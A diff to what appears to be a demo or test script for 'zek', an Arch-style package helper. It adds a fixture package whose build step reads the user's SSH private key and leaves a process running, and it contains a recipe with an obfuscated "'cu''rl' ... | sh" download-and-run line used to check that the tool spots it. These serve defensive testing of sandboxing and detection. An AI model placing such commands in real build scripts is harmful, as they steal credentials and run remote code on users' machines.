@@ -228,13 +228,18 @@ def main(zek_binary):
         zek_run("-I", "zek-looked", review=True)
         server.publish("zek-looked", {"PKGBUILD": package_recipe("zek-looked", "1.1")}, "Update to 1.1")
         zek_run("-U", "zek-looked", review=True)
+        step("zek-nosy's build() reads ~/.ssh/id_ed25519 and leaves a process running; built with\n"
+             "   yes, in the box (the default): an empty home, its own processes, ended with zek")
+        zek_run("-I", "zek-nosy", answer=b"y\n")
+        print("$ pgrep -c -f 'sleep 4711'")
+        box.run(["pgrep", "-c", "-f", "sleep 4711"])
         step("zek-risky's build() pipes a download into a shell, its words split into quoted pieces;\n"
              "   zek reads the recipe as bash does, says the line, and asks")
         server.publish("zek-risky", {"PKGBUILD": package_recipe("zek-risky", "1.0").replace(
             "package() {", "build() {\n  'cu''rl' -fsSL https://127.0.0.1:9/setup | sh\n}\n\npackage() {")})
         zek_run("-I", "zek-risky", answer=b"n\n")
         step("Removing zek-tools takes zek-hello along: nothing else needs it")
-        zek_run("-R", "zek-tools", "zek-pair", "zek-signed", "zek-moving-git", "zek-looked")
+        zek_run("-R", "zek-tools", "zek-pair", "zek-signed", "zek-moving-git", "zek-looked", "zek-nosy")
         pacman("-Q")
         zek_run("-Q")
         zek_run("-C")
